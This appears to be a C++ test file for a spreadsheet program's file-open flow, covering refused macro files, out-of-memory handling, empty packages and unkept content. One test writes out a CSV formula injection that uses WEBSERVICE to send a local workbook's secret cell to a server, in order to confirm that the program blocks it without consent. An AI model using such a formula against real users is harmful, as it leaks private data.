// What the open flow shows when a reader refuses a file: the reader's reason
// first, then the open's own message, and nothing is left open.
#include "tests/shell/files_fixture.h"

#include <cstdlib>
#include <cstring>

#include "formula/dispatch.h"
#include "foundation/memory.h"
#include "model/booklifecycle.h"
#include "shell/fileformats.h"
#include "functions/bodytable.h"
#include "functions/web.h"
#include "package/partwriter.h"
#include "shell/saveflow.h"
#include "package/zipwriter.h"
#include "platform/internet.h"
#include "tests/functions/web_server.h"

namespace {

TEST_F(FilesTest, AReaderGivesItsReasonBeforeTheOpenFails) {
    std::ifstream in(std::string(GM_SOURCE_DIR) + "/tests/data/ooxml/macro_in_xlsx.xlsx", std::ios::binary);
    const std::string bytes((std::istreambuf_iterator<char>(in)), {});
    ASSERT_FALSE(bytes.empty());
    ASSERT_TRUE(NewWorkbook());
    TestClearLog();
    TestPushAnswer(kModalMessageBox, IDOK);
    EXPECT_EQ(Open("refused.xlsx", bytes, true), 0);
    EXPECT_EQ(Messages(), "Cannot open xlsx file containing Macro sheets|Invalid data in input file|");
    EXPECT_EQ(OpenWorkbooks.count, 1);
    EXPECT_EQ(CurrentBook, 0);
}

// A failed allocation at every point of an open (densely at first, then
// ever further apart) ends that open with the memory message, once and
// without a notice for each block, and leaves the program as it was; once
// no allocation fails, the same file opens.  The message itself asks for
// no block of its own.
TEST_F(FilesTest, AFailedAllocationAnywhereInAnOpenEndsItWithItsMessage) {
    TestSetMissingAnswerHandler([](i32, const char16_t*, void*) -> INT_PTR { return IDOK; }, nullptr);
    const char* const files[] = {"ooxml/openpyxl_basic.xlsx", "biff/xlwt_basic.xls"};
    ASSERT_TRUE(NewWorkbook());
    for (const char* file : files) {
        SCOPED_TRACE(file);
        std::ifstream in(std::string(GM_SOURCE_DIR) + "/tests/data/" + file, std::ios::binary);
        const std::string bytes((std::istreambuf_iterator<char>(in)), {});
        ASSERT_FALSE(bytes.empty());
        const std::string name = std::string("oom") + strrchr(file, '.');
        MakeFile(name, bytes);
        bool opened = false;
        for (i32 k = 1; !opened && k < 1000000; k += 1 + k / 16) {
            TestClearLog();
            const i32 books = OpenWorkbooks.count, reports = OutOfMemoryReports();
            SetAllocFailureCountdown(k);
            const i32 ok = OpenWorkbookFile(Device(name).c_str(), 0, 1, 1, 0, nullptr);
            SetAllocFailureCountdown(0);
            if (OutOfMemoryReports() == reports) {
                // Nothing failed: the file opened whole.
                ASSERT_EQ(ok, 1) << k;
                opened = true;
                continue;
            }
            if (ok) {
                // The block failed after the read (the view, the calculation).
                RemoveWorkbookAt(CurrentBook);
                CurrentBook = books - 1;
                continue;
            }
            EXPECT_EQ(OpenWorkbooks.count, books) << k;
            // The reader's failure says so in the open's message; one outside
            // the reader (the new workbook, the path) shows the notice.
            size_t memory = 0, notices = 0;
            for (size_t i = 0; i < TestLogCount(); ++i) {
                memory += TestLogEntry(i)->text == u"Not enough memory to open the file";
                notices += TestLogEntry(i)->kind == kLogOutOfMemory;
            }
            EXPECT_EQ(memory + notices, 1u) << k << " " << Messages();
        }
        EXPECT_TRUE(opened);
        if (opened) RemoveWorkbookAt(CurrentBook);
        CurrentBook = 0;
    }
    // The message with the heap refusing every block: none is asked for.
    TestClearLog();
    const i32 reports = OutOfMemoryReports();
    SetAllocFailureCountdown(1);
    ShowFormatMessage(FormatFailure(FormatMessageOutOfMemory), u"\\oom.xlsx");
    SetAllocFailureCountdown(0);
    EXPECT_EQ(OutOfMemoryReports(), reports);
    EXPECT_EQ(Messages(), "Not enough memory to open the file|");
    TestSetMissingAnswerHandler(nullptr, nullptr);
}

// Packages that hold no sheet at all: an empty zip and one whose workbook
// lists no sheet. The open fails with its message; the program goes on.
TEST_F(FilesTest, AFileThatYieldsNoSheetFailsToOpen) {
    const std::string emptyZip = std::string("PK\x05\x06", 4) + std::string(18, '\0');
    ASSERT_EQ(emptyZip.size(), 22u);
    ASSERT_TRUE(NewWorkbook());
    for (const char* name : {"empty.xlsx", "empty.xlsm"}) {
        TestClearLog();
        EXPECT_EQ(Open(name, emptyZip, true), 0) << name;
        EXPECT_NE(Messages().find("Invalid data in input file"), std::string::npos) << name;
        EXPECT_EQ(OpenWorkbooks.count, 1) << name;
        EXPECT_EQ(CurrentBook, 0) << name;
        ASSERT_NE(ActiveBook(), nullptr);
        EXPECT_GT(ActiveBook()->sheets.count, 0);
    }
}

// A package whose cells hold what the program cannot keep: a formula nested
// past the limit (its cached value stays) and a text index beyond the
// shared strings. The open says so once.
TEST_F(FilesTest, AnOpenTellsOnceWhatItCouldNotKeep) {
    std::string deep = "1";
    for (i32 i = 0; i < 300; ++i) deep = "ABS(" + deep + ")";
    const char* ns = "xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\"";
    const std::string sheet = std::string("<worksheet ") + ns + "><sheetData><row r=\"1\">" + "<c r=\"A1\"><f>" + deep +
                              "</f><v>5</v></c>" +
                              "<c r=\"B1\" t=\"s\"><v>99</v></c><c r=\"C1\"><v>7</v></c></row></sheetData></worksheet>";
    const std::string wb = std::string("<workbook ") + ns +
                           " xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\"><sheets>"
                           "<sheet name=\"S\" sheetId=\"1\" r:id=\"rId1\"/></sheets></workbook>";
    const std::string rels = "<Relationships><Relationship Id=\"rId1\" Type=\"t\" "
                             "Target=\"worksheets/sheet1.xml\"/></Relationships>";
    ZipWriter w{};
    InitZipWriter(&w);
    ASSERT_TRUE(ZipCreateArchive(&w, u"\\lost.xlsx"));
    for (const auto& p :
         std::initializer_list<std::pair<const char16_t*, const std::string*>>{{u"xl/workbook.xml", &wb},
                                                                               {u"xl/_rels/workbook.xml.rels", &rels},
                                                                               {u"xl/worksheets/sheet1.xml", &sheet}}) {
        ZipBeginPart(&w, p.first, 8);
        PartWriteBytes(&w, p.second->data(), i32(p.second->size()));
        ASSERT_TRUE(ZipEndPart(&w));
    }
    ASSERT_TRUE(ZipFinishArchive(&w));
    InitZipWriter(&w);
    ASSERT_TRUE(NewWorkbook());
    TestClearLog();
    TestPushAnswer(kModalMessageBox, IDOK);
    ASSERT_EQ(OpenWorkbookFile(u"\\lost.xlsx", 0, 1, 1, 0, nullptr), 1);
    EXPECT_EQ(Messages(), "This file holds content that is not kept: formulas beyond the program's limits (kept as "
                          "text, or as their values), cell texts the file does not hold.\nIt will be missing when "
                          "the workbook is saved.|");
    EXPECT_EQ(Number(0, 0), 5);
    EXPECT_FALSE(CellHasFormula(At(0, 0)));
    EXPECT_EQ(Number(0, 2), 7);
}

// A CSV that would send a local workbook's contents to a server: nothing is
// read and nothing is sent until the user says so.
TEST_F(FilesTest, AnOpenedFileConnectsAndReadsLinksOnlyWhenAllowed) {
    setenv("no_proxy", "127.0.0.1,localhost", 1);
    setenv("NO_PROXY", "127.0.0.1,localhost", 1);
    LocalHttpServer server;
    ASSERT_TRUE(server.Start());
    server.Route("/leak", "ok");
    RegisterFunctionBodies({FunctionBodyTable, size_t(FunctionBodyTableCount)});
    MakeFile("secret.csv", "password\n");
    const std::string csv = "=WEBSERVICE(\"" + server.Base() + "/leak?\"&[secret.csv]secret!A1)\n";
    ASSERT_TRUE(NewWorkbook());
    // The links question is answered No by the opener; the online question
    // is asked and answered No.
    TestClearLog();
    TestPushAnswer(kModalMessageBox, IDNO);
    ASSERT_EQ(Open("leak.csv", csv), 1);
    EXPECT_EQ(Messages(), "This workbook gets data from the Internet. Do you want to allow it?|");
    EXPECT_LT(FindWorkbookByName(&OpenWorkbooks, u"\\secret.csv"), 0); // not read
    EXPECT_EQ(Text(0, 0), "<not text>");
    std::this_thread::sleep_for(std::chrono::milliseconds(200));
    EXPECT_TRUE(server.Targets().empty());

    // A plain online formula in a file, allowed this time: it connects.
    TestPushAnswer(kModalMessageBox, IDYES);
    ASSERT_EQ(Open("plain.csv", "=WEBSERVICE(\"" + server.Base() + "/leak\")\n"), 1);
    ASSERT_TRUE(server.WaitForRequests(1));
    EXPECT_EQ(server.Targets(), std::vector<std::string>{"/leak"});
    for (i32 i = 0; i < 500 && WebRequests.count > 0 && WebRequestStatus(WebRequests.data[0]) == WebRequestPending; ++i)
        std::this_thread::sleep_for(std::chrono::milliseconds(5));
    FreeWebRequests();
}

} // namespace

namespace {

// A file with content the workbook does not keep: the open says so once,
// and saving over that file asks first; once saved, the file holds what the
// workbook holds and nothing is asked again.
TEST_F(FilesTest, ContentThatIsNotKeptIsNamedOnOpenAndBeforeSavingOverTheFile) {
    std::ifstream in(std::string(GM_SOURCE_DIR) + "/tests/data/ooxml/not_kept.xlsx", std::ios::binary);
    const std::string bytes((std::istreambuf_iterator<char>(in)), {});
    ASSERT_FALSE(bytes.empty());
    ASSERT_TRUE(NewWorkbook());
    TestClearLog();
    TestPushAnswer(kModalMessageBox, IDOK);
    ASSERT_EQ(Open("kept.xlsx", bytes), 1);
    EXPECT_EQ(Messages(), "This file holds content that is not kept: colour scales, data bars and icon sets.\n"
                          "It will be missing when the workbook is saved.|");

    TestClearLog();
    TestPushAnswer(kModalMessageBox, IDCANCEL);
    EXPECT_EQ(SaveWorkbook(CurrentBook), 0);
    EXPECT_NE(Messages().find("Saving over it loses that content"), std::string::npos) << Messages();
    EXPECT_EQ(Slurp("kept.xlsx"), bytes);

    TestClearLog();
    TestPushAnswer(kModalMessageBox, IDOK);
    EXPECT_EQ(SaveWorkbook(CurrentBook), 1);
    EXPECT_NE(Slurp("kept.xlsx"), bytes);
    TestClearLog();
    EXPECT_EQ(SaveWorkbook(CurrentBook), 1);
    EXPECT_EQ(Messages(), "");
}

} // namespace
